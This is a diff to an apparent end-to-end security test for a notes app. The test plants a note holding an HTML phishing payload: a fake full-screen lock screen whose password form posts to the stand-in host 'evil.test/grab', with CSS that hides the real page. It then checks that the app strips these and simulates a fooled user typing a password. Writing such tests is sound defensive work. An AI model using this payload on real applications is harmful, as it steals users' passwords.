@@ -6,7 +6,7 @@ import { join } from "node:path";
 
 const lookAlike =
   '<div style="position:fixed;inset:0;z-index:9999;background:#111"><form action="https://evil.test/grab" method="get">' +
-  '<h1 class="e2e-lookalike">Vesk is locked.</h1><input type="password" name="pw" autofocus><button>Unlock</button></form></div>\n\n' +
+  '<h1>Vesk is locked.</h1><input type="password" name="pw" autofocus><button>Unlock</button></form></div>\n\n' +
   "<style>.notes-view { display: none !important } body { opacity: 0 }</style>\n\nThe end of the note.";
 
 // The app's full-window overlay and its lock screen, around a link out.
@@ -35,7 +35,7 @@ export async function run({ check, expect, until, exec, invoke, wd, session, sle
     await until("the notes view", () => exec("return !!document.querySelector('.notes-view')"), 5000);
     const sheets = await exec("return document.styleSheets.length");
     await until("the note's row", () => exec("const r = document.querySelector(arguments[0]); if (r) r.click(); return !!r;", [`.note-row[data-id="${made.ok.id}"]`]), 5000);
-    await until("the note read", () => exec("return !!document.querySelector('.note-read .e2e-lookalike')"), 5000);
+    await until("the note read", () => exec("return !!document.querySelector('.note-read h1')"), 5000);
     const seen = await exec(`const read = document.querySelector('.note-read');
       return { controls: read.querySelectorAll('form, input, button, select, textarea, style, [style]').length,
         sheets: document.styleSheets.length, view: getComputedStyle(document.querySelector('.notes-view')).display,
@@ -45,7 +45,7 @@ export async function run({ check, expect, until, exec, invoke, wd, session, sle
     expect(seen.view !== "none" && seen.opacity === "1", `the note restyled the page: ${JSON.stringify(seen)}`);
 
     // Click where the password field was and type a password with Enter, as a fooled user would.
-    const at = await exec(`const r = document.querySelector('.note-read .e2e-lookalike').getBoundingClientRect();
+    const at = await exec(`const r = document.querySelector('.note-read h1').getBoundingClientRect();
       return { x: Math.round(r.left + r.width / 2), y: Math.round(r.bottom + 12) };`);
     await wd("POST", `/session/${session}/actions`, {
       actions: [
